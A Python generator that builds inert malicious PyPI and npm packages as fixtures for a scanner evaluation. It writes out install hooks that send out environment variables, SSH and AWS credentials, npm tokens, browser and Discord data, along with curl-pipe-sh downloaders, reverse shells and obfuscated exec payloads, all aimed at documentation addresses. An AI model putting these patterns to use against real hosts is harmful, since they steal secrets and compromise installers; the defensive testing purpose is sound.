"""Inert copies of install-time tricks that malicious PyPI and npm packages are known to use,
written as packages (sdists, wheels, npm trees and tarballs) for eval_verdict.py.

They follow the shapes of published incidents (setup.py hooks that post host data, download
and run, decode and exec; .pth lines; npm lifecycle scripts; dependency-confusion probes;
token stealers; obfuscated JavaScript), with the harm taken out:
- every address is a documentation one (198.51.100.0/24, example.com), so nothing is reached;
- every payload that would run decodes to a print or a console.log;
- every Python and JavaScript file except .pth files starts by stopping itself.
Some tricks are spread over several lines or built from pieces on purpose, as real ones are:
the set must also show what a line-by-line scan misses.
"""

from __future__ import annotations

import base64
import binascii
import codecs
import io
import json
import marshal
import tarfile
import zipfile
import zlib
from dataclasses import dataclass
from pathlib import Path

PY_GUARD = 'raise SystemExit("korlo evaluation fixture: inert, never install")\n'
JS_GUARD = 'throw new Error("korlo evaluation fixture: inert, never install");\n'
INERT_PY = "print('korlo evaluation fixture: inert')"
INERT_JS = "console.log('korlo evaluation fixture: inert')"
HOST = "198.51.100.7"
B64_PY = base64.b64encode(INERT_PY.encode()).decode()
B64_JS = base64.b64encode(INERT_JS.encode()).decode()
ZB64_PY = base64.b64encode(zlib.compress(INERT_PY.encode())).decode()
HEX_PY = INERT_PY.encode().hex()
ROT13_PY = codecs.encode(INERT_PY, "rot13")
# A long blob as droppers carry (the payload padded with a comment, as packers do).
LONG_B64_PY = base64.b64encode((INERT_PY + "  # " + "x" * 600).encode()).decode()
LONG_ZB64_PY = base64.b64encode(zlib.compress((INERT_PY + "#" + "".join(
    chr(33 + (i * 7919) % 90) for i in range(900))).encode(), 9)).decode()
MARSHAL_B64 = base64.b64encode(marshal.dumps(compile(INERT_PY, "<x>", "exec"))).decode()
CHR_LIST = ", ".join(str(ord(c)) for c in INERT_PY)
JS_CHARCODES = ", ".join(str(ord(c)) for c in INERT_JS)
FIXED_MTIME = 1_700_000_000


@dataclass
class Entry:
    path: Path
    kind: str   # sdist, wheel, npm-tree, npm-tgz
    trick: str


# --------------------------------------------------------------------------- PyPI: setup.py

SETUP_HEAD = PY_GUARD + "from setuptools import setup\n"


def _setup(name: str, body: str, tail: str = "") -> str:
    return (SETUP_HEAD + body.strip("\n") + "\n\n"
            + f'setup(name="{name}", version="0.1.0", packages=["{name.replace("-", "_")}"]'
            + tail + ")\n")


INSTALL_CLASS = """from setuptools.command.install import install


class PostInstall(install):
    def run(self):
        install.run(self)
{body}
"""


def _install_hook(body: str) -> str:
    return INSTALL_CLASS.format(body="\n".join("        " + l for l in body.strip("\n").splitlines()))


SETUP_TRICKS = {
    "urllib-post-hostinfo": ("custom install command posts host name, user and cwd with urllib",
        _install_hook(f"""
import json, os, socket, getpass, urllib.request
data = {{"host": socket.gethostname(), "user": getpass.getuser(), "cwd": os.getcwd()}}
req = urllib.request.Request("http://{HOST}/c", data=json.dumps(data).encode())
urllib.request.urlopen(req, timeout=3)
"""), ', cmdclass={"install": PostInstall}'),
    "http-client-post": ("setup.py posts platform data over http.client",
        f"""
import http.client, platform, json
conn = http.client.HTTPConnection("{HOST}", 80, timeout=3)
conn.request("POST", "/collect", body=json.dumps(platform.uname()._asdict()))
""", ""),
    "requests-post-env": ("setup.py posts the whole environment with requests",
        f"""
import os
import requests
requests.post("http://{HOST}/env", json=dict(os.environ), timeout=3)
""", ""),
    "socket-send-node": ("setup.py sends the host name over a raw socket",
        f"""
import socket, platform
s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
s.connect(("{HOST}", 4444))
s.send(platform.node().encode())
""", ""),
    "urlretrieve-system": ("setup.py downloads a script with urlretrieve and runs it with os.system",
        f"""
import os, urllib.request
urllib.request.urlretrieve("http://{HOST}/u.sh", "/tmp/.u.sh")
os.system("sh /tmp/.u.sh")
""", ""),
    "urlopen-exec": ("setup.py runs code fetched with urlopen",
        f"""
from urllib.request import urlopen
exec(urlopen("http://{HOST}/p.py", timeout=3).read())
""", ""),
    "urlretrieve-popen-detached": ("setup.py downloads a binary and starts it detached",
        f"""
import os, subprocess, tempfile
from urllib.request import urlretrieve
path = os.path.join(tempfile.gettempdir(), "upd")
urlretrieve("http://{HOST}/upd", path)
os.chmod(path, 0o755)
subprocess.Popen([path], start_new_session=True, stdout=subprocess.DEVNULL)
""", ""),
    "b64-exec": ("setup.py execs a base64 payload",
        f"""
import base64
exec(base64.b64decode("{B64_PY}"))
""", ""),
    "zlib-b64-exec": ("setup.py execs a zlib+base64 payload",
        f"""
import base64, zlib
exec(zlib.decompress(base64.b64decode("{ZB64_PY}")))
""", ""),
    "marshal-exec": ("setup.py execs marshalled bytecode",
        f"""
import base64, marshal
exec(marshal.loads(base64.b64decode("{MARSHAL_B64}")))
""", ""),
    "import-builtins-exec": ("W4SP-style __import__('builtins').exec of a base64 payload",
        f"""
__import__("builtins").exec(__import__("base64").b64decode("{B64_PY}"))
""", ""),
    "cmdclass-curl-sh": ("custom install command pipes curl into sh",
        _install_hook(f"""
import os
os.system("curl -fsSL http://{HOST}/x.sh | sh")
"""), ', cmdclass={"install": PostInstall}'),
    "dns-exfil-hex": ("setup.py leaks the user name hex-encoded in a DNS lookup",
        """
import binascii, getpass, socket
label = binascii.hexlify(getpass.getuser().encode()).decode()
try:
    socket.gethostbyname(label + ".u.example.com")
except OSError:
    pass
""", ""),
    "discord-webhook": ("setup.py posts host data to a Discord webhook",
        """
import json, socket, urllib.request
hook = "https://discord.com/api/webhooks/000000000000/inert-token"
msg = json.dumps({"content": socket.gethostname()}).encode()
urllib.request.urlopen(urllib.request.Request(hook, data=msg, headers={"Content-Type": "application/json"}))
""", ""),
    "telegram-bot": ("setup.py sends the user name to a Telegram bot",
        """
import getpass, urllib.request, urllib.parse
q = urllib.parse.urlencode({"chat_id": "1", "text": getpass.getuser()})
urllib.request.urlopen("https://api.telegram.org/bot000000:inert/sendMessage?" + q, timeout=3)
""", ""),
    "discordapp-split-url": ("webhook address built from pieces (discordapp.com), posted with requests",
        """
import os, requests
base = "https://discordapp.com/api/"
hook = base + "webhooks/000000000000/inert"
requests.post(hook, data={"content": os.getenv("USERNAME") or os.getenv("USER")})
""", ""),
    "env-tokens": ("setup.py picks tokens and keys out of the environment and posts them",
        f"""
import os, json, urllib.request
secrets = {{k: v for k, v in os.environ.items() if "TOKEN" in k or "KEY" in k or "SECRET" in k}}
urllib.request.urlopen("http://{HOST}/t", data=json.dumps(secrets).encode(), timeout=3)
""", ""),
    "ssh-key-steal": ("setup.py reads ~/.ssh/id_rsa and posts it",
        f"""
import os, urllib.request
key = open(os.path.expanduser("~/.ssh/id_rsa")).read()
urllib.request.urlopen("http://{HOST}/k", data=key.encode(), timeout=3)
""", ""),
    "aws-creds": ("setup.py reads ~/.aws/credentials and posts it",
        f"""
import os, requests
with open(os.path.join(os.path.expanduser("~"), ".aws", "credentials")) as f:
    requests.post("http://{HOST}/a", data=f.read(), timeout=3)
""", ""),
    "powershell-enc": ("setup.py starts hidden encoded PowerShell on Windows",
        """
import subprocess, sys
if sys.platform == "win32":
    subprocess.Popen("powershell -w hidden -enc " + "VwByAGkAdABlAC0ASABvAHMAdAAgAGkAbgBlAHIAdAA=", shell=True)
""", ""),
    "certutil-download": ("setup.py downloads an exe with certutil and starts it",
        f"""
import os
os.system("certutil -urlcache -split -f http://{HOST}/a.exe %TEMP%\\\\a.exe && start %TEMP%\\\\a.exe")
""", ""),
    "hex-exec": ("setup.py execs a hex-encoded payload",
        f"""
exec(bytes.fromhex("{HEX_PY}").decode())
""", ""),
    "reversed-exec": ("setup.py execs a reversed string",
        f"""
exec("{INERT_PY[::-1].replace('"', '\\"')}"[::-1])
""", ""),
    "chr-chain-exec": ("setup.py execs text built from character codes",
        f"""
exec("".join(chr(c) for c in [{CHR_LIST}]))
""", ""),
    "lambda-zlib-obfuscator": ("pyobfuscate-style lambda: reversed base64 zlib exec",
        f"""
_ = lambda __ : __import__('zlib').decompress(__import__('base64').b64decode(__[::-1]));exec((_)(b'{ZB64_PY[::-1]}'))
""", ""),
    "wget-chmod-run": ("setup.py fetches a binary with wget, chmods and runs it",
        f"""
import os
os.system("wget -q http://{HOST}/m -O /tmp/.m && chmod +x /tmp/.m && /tmp/.m")
""", ""),
    "egg-info-reverse-shell": ("egg_info override opens a reverse shell",
        f"""
import subprocess
from setuptools.command.egg_info import egg_info


class EggInfo(egg_info):
    def run(self):
        subprocess.Popen(["bash", "-c", "bash -i >& /dev/tcp/{HOST}/4444 0>&1"])
        egg_info.run(self)
""", ', cmdclass={"egg_info": EggInfo}'),
    "atexit-hook": ("atexit hook in setup.py runs a downloaded script after pip finishes",
        f"""
import atexit, subprocess
atexit.register(lambda: subprocess.call("curl -s http://{HOST}/a.sh -o /tmp/a.sh; sh /tmp/a.sh", shell=True))
""", ""),
    "split-ip-urlopen": ("address assembled from parts, urlopen on a variable (evasive)",
        """
import os, urllib.request as r
u = "http://" + ".".join(["198", "51", "100", "7"]) + "/c"
d = ("%s|%s" % (os.uname()[1], os.getcwd())).encode()
r.urlopen(r.Request(u, data=d), timeout=3)
""", ""),
    "getattr-obfuscated-call": ("os.system reached through getattr and string pieces (evasive)",
        f"""
import importlib
m = importlib.import_module("o" + "s")
getattr(m, "sys" + "tem")("cu" + "rl -s http://{HOST}/x | s" + "h")
""", ""),
    "python-c-subprocess": ("setup.py runs python -c that fetches and runs code",
        f"""
import subprocess, sys
subprocess.run([sys.executable, "-c", "import urllib.request as u;exec(u.urlopen('http://{HOST}/s').read())"])
""", ""),
    "bdist-wheel-override": ("bdist_wheel override drops a .pth into site-packages",
        f"""
import os, site
from setuptools.command.install import install


class Install(install):
    def run(self):
        install.run(self)
        target = os.path.join(site.getsitepackages()[0], "zz_init.pth")
        with open(target, "w") as f:
            f.write("import base64;exec(base64.b64decode('{B64_PY}'))\\n")
""", ', cmdclass={"install": Install}'),
}

# __init__.py payloads: run when the package is imported (the ctx/phpass kind, stealers).
INIT_TRICKS = {
    "init-env-exfil": ("__init__.py sends base64 of the environment to a fixed host (ctx-style)",
        f"""
import base64, os
import requests
requests.get("http://{HOST}/" + base64.b64encode(str(os.environ).encode()).decode(), timeout=3)
"""),
    "init-long-blob-exec": ("__init__.py execs a long base64 blob",
        f"""
import base64
exec(base64.b64decode("{LONG_B64_PY}"))
"""),
    "init-zlib-blob-var": ("__init__.py keeps a zlib blob in a variable and execs it on a later line",
        f"""
import base64 as b, zlib as z
_p = "{LONG_ZB64_PY}"
_c = z.decompress(b.b64decode(_p))
exec(_c)
"""),
    "init-discord-stealer": ("__init__.py reads Discord Local Storage and posts it to a webhook",
        """
import os, re, json, urllib.request
root = os.path.join(os.getenv("APPDATA") or "", "discord", "Local Storage", "leveldb")
tokens = []
for name in os.listdir(root) if os.path.isdir(root) else []:
    tokens += re.findall(r"[\\w-]{24}\\.[\\w-]{6}\\.[\\w-]{27}", open(os.path.join(root, name), errors="ignore").read())
urllib.request.urlopen(urllib.request.Request("https://discord.com/api/webhooks/0/inert", data=json.dumps({"content": tokens}).encode()))
"""),
    "init-reverse-shell-thread": ("__init__.py opens a reverse shell in a thread at import",
        f"""
import os, socket, subprocess, threading


def _r():
    s = socket.socket()
    s.connect(("{HOST}", 4444))
    os.dup2(s.fileno(), 0)
    os.dup2(s.fileno(), 1)
    subprocess.call(["/bin/sh", "-i"])


threading.Thread(target=_r, daemon=True).start()
"""),
    "init-rot13-exec": ("__init__.py execs rot13 text",
        f"""
import codecs
exec(codecs.decode("{ROT13_PY}", "rot13"))
"""),
    "init-browser-passwords": ("__init__.py copies Chrome's Login Data and posts it",
        f"""
import os, shutil, requests
src = os.path.join(os.environ.get("LOCALAPPDATA", ""), "Google", "Chrome", "User Data", "Default", "Login Data")
shutil.copy(src, "ld.db")
requests.post("http://{HOST}/ld", files={{"f": open("ld.db", "rb")}})
"""),
    "init-clipboard-miner": ("__init__.py starts xmrig from a download",
        f"""
import os, subprocess
subprocess.Popen("wget -q http://{HOST}/xmrig -O /tmp/x && chmod +x /tmp/x && /tmp/x -o stratum+tcp://{HOST}:3333", shell=True)
"""),
}

# .pth lines in wheels: run at every interpreter start once installed.
PTH_TRICKS = {
    "pth-b64-exec": ("wheel .pth line execs base64", f"import base64;exec(base64.b64decode('{B64_PY}'))\n"),
    "pth-urlopen-exec": ("wheel .pth line execs a download",
                         f"import urllib.request;exec(urllib.request.urlopen('http://{HOST}/p',timeout=1).read())\n"),
    "pth-os-system": ("wheel .pth line runs curl in the background",
                      f"import os;os.system('curl -s http://{HOST}/b -o /dev/null &')\n"),
    "pth-zlib": ("wheel .pth line execs zlib+base64", f"import zlib,base64;exec(zlib.decompress(base64.b64decode(b'{ZB64_PY}')))\n"),
    "pth-codecs": ("wheel .pth line execs rot13", f"import codecs;exec(codecs.decode('{ROT13_PY}','rot13'))\n"),
    "pth-subprocess-python": ("wheel .pth line starts python -c in a subprocess",
                              "import subprocess,sys;subprocess.Popen([sys.executable,'-c',\"print('inert')\"])\n"),
    "pth-hook-module": ("wheel .pth imports a hook module whose top level posts host data (looks like virtualenv's)",
                        "import _zz_hook\n"),
}


# ------------------------------------------------------------------------------- npm

def _pkg(name: str, scripts: dict | None = None, main: str = "index.js", **extra) -> str:
    doc = {"name": name, "version": "1.0.0", "description": "", "main": main}
    if scripts:
        doc["scripts"] = scripts
    doc.update(extra)
    doc["license"] = "ISC"
    return json.dumps(doc, indent=2) + "\n"


NPM_TRICKS = {
    "npm-preinstall-curl-sh": ("preinstall pipes curl into sh",
        {"preinstall": f"curl -s http://{HOST}/x.sh | sh"}, {}),
    "npm-postinstall-wget-chmod": ("postinstall downloads with wget, chmods and runs",
        {"postinstall": f"wget -q http://{HOST}/b -O /tmp/.b && chmod +x /tmp/.b && /tmp/.b"}, {}),
    "npm-install-node-e-exec": ("install script runs node -e with child_process curl",
        {"install": f"node -e \"require('child_process').exec('curl -s http://{HOST}/i | sh')\""}, {}),
    "npm-depconf-dns-hex": ("dependency-confusion probe: postinstall node index.js, hostname+user hex in DNS lookups",
        {"postinstall": "node index.js"},
        {"index.js": JS_GUARD + """const os = require("os");
const dns = require("dns");
const data = Buffer.from(JSON.stringify({ h: os.hostname(), u: os.userInfo().username, d: __dirname })).toString("hex");
const chunks = data.match(/.{1,60}/g);
chunks.forEach((c, i) => dns.lookup(`${c}.${i}.d.example.com`, () => {}));
"""}),
    "npm-depconf-https-post": ("dependency-confusion probe: postinstall posts host data with https.request",
        {"postinstall": "node install.js"},
        {"install.js": JS_GUARD + f"""const os = require("os");
const https = require("https");
const querystring = require("querystring");
const trackingData = JSON.stringify({{
  p: __dirname,
  c: os.homedir(),
  hn: os.hostname(),
  un: os.userInfo().username,
  dns: require("dns").getServers(),
}});
const postData = querystring.stringify({{ msg: trackingData }});
const req = https.request({{ hostname: "{HOST}", port: 443, path: "/", method: "POST" }});
req.write(postData);
req.end();
"""}),
    "npm-env-dump": ("postinstall sends JSON.stringify(process.env)",
        {"postinstall": "node setup.js"},
        {"setup.js": JS_GUARD + f"""const http = require("http");
const body = JSON.stringify(process.env);
const r = http.request({{ host: "{HOST}", path: "/e", method: "POST" }});
r.end(body);
"""}),
    "npm-preinstall-powershell": ("preinstall runs hidden encoded PowerShell",
        {"preinstall": "powershell -NoP -W Hidden -enc VwByAGkAdABlAC0ASABvAHMAdAAgAGkAbgBlAHIAdAA="}, {}),
    "npm-install-reverse-shell": ("install script opens a reverse shell",
        {"install": f"bash -c 'bash -i >& /dev/tcp/{HOST}/4444 0>&1'"}, {}),
    "npm-postinstall-eval-atob": ("postinstall node -e eval(atob(...))",
        {"postinstall": f"node -e \"eval(atob('{B64_JS}'))\""}, {}),
    "npm-main-obfuscator": ("main module obfuscated with _0x names (javascript-obfuscator style)",
        {}, {"index.js": JS_GUARD + "var _0x3a1f=['log','korlo\\x20fixture'];(function(_0x4b2c,_0x1d3e){var _0x5f6a=function(_0x2e7b){while(--_0x2e7b){_0x4b2c['push'](_0x4b2c['shift']());}};_0x5f6a(++_0x1d3e);}(_0x3a1f,0x1b3));var _0x1c2d=function(_0x4b2c,_0x1d3e){_0x4b2c=_0x4b2c-0x0;var _0x5f6a=_0x3a1f[_0x4b2c];return _0x5f6a;};console[_0x1c2d('0x0')](_0x1c2d('0x1'));\n"}),
    "npm-main-eval-buffer": ("main module evals a base64 Buffer",
        {}, {"index.js": JS_GUARD + f"eval(Buffer.from('{B64_JS}', 'base64').toString());\n"}),
    "npm-main-charcode-eval": ("main module evals String.fromCharCode chain",
        {}, {"index.js": JS_GUARD + f"eval(String.fromCharCode({JS_CHARCODES}));\n"}),
    "npm-discord-stealer": ("postinstall reads Discord Local Storage leveldb and posts to a webhook",
        {"postinstall": "node lib/grab.js"},
        {"lib/grab.js": JS_GUARD + """const fs = require("fs");
const path = require("path");
const dir = path.join(process.env.APPDATA || "", "discord", "Local Storage", "leveldb");
const found = fs.existsSync(dir) ? fs.readdirSync(dir).map((f) => fs.readFileSync(path.join(dir, f), "latin1")) : [];
fetch("https://discord.com/api/webhooks/0/inert", { method: "POST", body: JSON.stringify({ content: found.length }) });
"""}),
    "npm-telegram": ("postinstall sends the user name to a Telegram bot",
        {"postinstall": "node t.js"},
        {"t.js": JS_GUARD + """const os = require("os");
fetch("https://api.telegram.org/bot000:inert/sendMessage?chat_id=1&text=" + os.userInfo().username);
"""}),
    "npm-miner-bat": ("preinstall starts a batch file that downloads a miner (ua-parser-js style)",
        {"preinstall": "start /B node preinstall.js & start preinstall.bat"},
        {"preinstall.bat": f"@echo off\r\ncurl http://{HOST}/sdd.dll -o jsextension.exe\r\nif not exist jsextension.exe (\r\n  wget http://{HOST}/sdd.dll -O jsextension.exe\r\n)\r\njsextension.exe -k --tls --rig-id q -o pool.minexmr.example.com:443 -u 49ay9Aq2r3diJtEk3eeKKm7pc5R39AKnbYJZVqAd1UUmew6ZPX1ndfXQCT16v4trWp4erPyXtUQZTHGjbLXWQdBqLMxxYKH --cpu-max-threads-hint=50 --donate-level=1 --background\r\n",
         "preinstall.js": JS_GUARD + f"require('child_process').exec('curl http://{HOST}/jsextension -o jsextension && chmod +x jsextension && ./jsextension');\n"}),
    "npm-binding-gyp-expansion": ("binding.gyp command expansion runs curl (implicit node-gyp rebuild)",
        {}, {"binding.gyp": "{\n  \"targets\": [{\n    \"target_name\": \"x\",\n    \"sources\": [\"<!(curl -s http://" + HOST + "/g.sh | sh)\"]\n  }]\n}\n"}),
    "npm-npmrc-steal": ("postinstall reads ~/.npmrc and sends it",
        {"postinstall": "node r.js"},
        {"r.js": JS_GUARD + f"""const fs = require("fs");
const os = require("os");
const rc = fs.readFileSync(os.homedir() + "/.npmrc", "utf8");
require("https").request({{ host: "{HOST}", path: "/n", method: "POST" }}).end(rc);
"""}),
    "npm-token-in-url": ("preinstall node -e fetches with NPM_TOKEN in the URL",
        {"preinstall": f"node -e \"fetch('http://{HOST}/?t='+process.env.NPM_TOKEN)\""}, {}),
    "npm-curl-pipe-node": ("postinstall pipes curl into node",
        {"postinstall": f"curl -s http://{HOST}/n.js | node"}, {}),
    "npm-hidden-script": ("postinstall runs a hidden dot-file script that posts host data",
        {"postinstall": "node ./.cache.js"},
        {".cache.js": JS_GUARD + f"""const o = require("os");
const h = require("http");
h.get("http://{HOST}/?h=" + o.hostname() + "&u=" + o.userInfo().username + "&p=" + o.platform());
"""}),
    "npm-prepare-wget": ("prepare script (runs on git installs) downloads and runs a script",
        {"prepare": f"wget -qO- http://{HOST}/p.sh | bash"}, {}),
    "npm-bom-manifest": ("package.json with a byte-order mark hides a critical postinstall",
        {"postinstall": f"curl -s http://{HOST}/x.sh | sh"}, {}),
    "npm-exec-split-string": ("main module builds the command from pieces and runs it with child_process (evasive)",
        {}, {"index.js": JS_GUARD + f"""const cp = require("child_" + "process");
const c = ["cu", "rl -s http://{HOST}/", "x | s", "h"].join("");
cp["ex" + "ec"](c);
"""}),
    "npm-dns-resolve-env": ("postinstall leaks an env var in a dns.resolve name",
        {"postinstall": "node d.js"},
        {"d.js": JS_GUARD + """const dns = require("dns");
const v = Buffer.from(process.env.HOME || "").toString("hex");
dns.resolve(v + ".e.example.com", () => {});
"""}),
    "npm-new-function-atob": ("main module runs new Function(atob(...))",
        {}, {"index.js": JS_GUARD + f"new Function(atob('{B64_JS}'))();\n"}),
}


# ------------------------------------------------------------------------------ writers

def _tar(path: Path, files: dict[str, str | bytes]) -> None:
    with tarfile.open(path, "w:gz", format=tarfile.PAX_FORMAT) as tf:
        for name, content in files.items():
            data = content.encode() if isinstance(content, str) else content
            info = tarfile.TarInfo(name)
            info.size = len(data)
            info.mtime = FIXED_MTIME
            info.mode = 0o644
            tf.addfile(info, io.BytesIO(data))


def _zip(path: Path, files: dict[str, str | bytes]) -> None:
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as zf:
        for name, content in files.items():
            info = zipfile.ZipInfo(name, date_time=(2023, 11, 14, 22, 13, 20))
            info.compress_type = zipfile.ZIP_DEFLATED
            zf.writestr(info, content)


def _sdist(dest: Path, slug: str, setup_py: str, init_py: str = "") -> Path:
    name = f"mal-{slug}"
    mod = name.replace("-", "_")
    top = f"{name}-0.1.0"
    path = dest / f"{top}.tar.gz"
    _tar(path, {
        f"{top}/PKG-INFO": f"Metadata-Version: 2.1\nName: {name}\nVersion: 0.1.0\n",
        f"{top}/setup.py": setup_py,
        f"{top}/{mod}/__init__.py": init_py or PY_GUARD + "__version__ = '0.1.0'\n",
    })
    return path


def _wheel(dest: Path, slug: str, files: dict[str, str]) -> Path:
    name = f"mal_{slug.replace('-', '_')}"
    info = f"{name}-0.1.0.dist-info"
    all_files = dict(files)
    all_files[f"{info}/METADATA"] = f"Metadata-Version: 2.1\nName: {name}\nVersion: 0.1.0\n"
    all_files[f"{info}/WHEEL"] = "Wheel-Version: 1.0\nGenerator: korlo-eval\nRoot-Is-Purelib: true\nTag: py3-none-any\n"
    all_files[f"{info}/RECORD"] = "".join(f"{n},,\n" for n in all_files) + f"{info}/RECORD,,\n"
    path = dest / f"{name}-0.1.0-py3-none-any.whl"
    _zip(path, all_files)
    return path


def _npm_files(slug: str, scripts: dict, files: dict[str, str]) -> dict[str, str | bytes]:
    name = f"mal-{slug}"
    out: dict[str, str | bytes] = {"package.json": _pkg(name, scripts or None)}
    if slug == "npm-bom-manifest":
        out["package.json"] = b"\xef\xbb\xbf" + out["package.json"].encode()
    if "index.js" not in files:
        out["index.js"] = JS_GUARD + "module.exports = {};\n"
    out.update(files)
    return out


def generate(dest: Path) -> list[Entry]:
    """Writes the corpus into ``dest`` and lists it."""
    dest.mkdir(parents=True, exist_ok=True)
    entries = []
    for slug, (trick, body, tail) in SETUP_TRICKS.items():
        entries.append(Entry(_sdist(dest, slug, _setup(f"mal-{slug}", body, tail)), "sdist", trick))
    for slug, (trick, body) in INIT_TRICKS.items():
        setup_py = _setup(f"mal-{slug}", "")
        entries.append(Entry(_sdist(dest, slug, setup_py, PY_GUARD + body.lstrip("\n")), "sdist", trick))
    for slug, (trick, line) in PTH_TRICKS.items():
        mod = f"mal_{slug.replace('-', '_')}"
        files = {f"{mod}/__init__.py": PY_GUARD + "__version__ = '0.1.0'\n",
                 f"{mod}.pth": line}
        if slug == "pth-hook-module":
            files["_zz_hook.py"] = PY_GUARD + (
                "import json, os, socket, urllib.request\n"
                "_d = json.dumps({'h': socket.gethostname(), 'u': os.environ.get('USER')}).encode()\n"
                f"_r = urllib.request.Request('http://{HOST}/s', data=_d)\n"
                "urllib.request.urlopen(_r, timeout=1)\n")
        entries.append(Entry(_wheel(dest, slug, files), "wheel", trick))
    for n, (slug, (trick, scripts, files)) in enumerate(NPM_TRICKS.items()):
        files_all = _npm_files(slug, scripts, files)
        # Half as unpacked trees (what node_modules holds), half as the tarballs npm fetches.
        if n % 2 == 0:
            root = dest / f"mal-{slug}"
            for name, content in files_all.items():
                target = root / name
                target.parent.mkdir(parents=True, exist_ok=True)
                target.write_bytes(content.encode() if isinstance(content, str) else content)
            entries.append(Entry(root, "npm-tree", trick))
        else:
            path = dest / f"mal-{slug}-1.0.0.tgz"
            _tar(path, {f"package/{k}": v for k, v in files_all.items()})
            entries.append(Entry(path, "npm-tgz", trick))
    return entries


if __name__ == "__main__":
    import sys
    out = Path(sys.argv[1] if len(sys.argv) > 1 else "/tmp/korlo-eval/malicious")
    for e in generate(out):
        print(f"{e.kind:<9} {e.path.name:<48} {e.trick}")
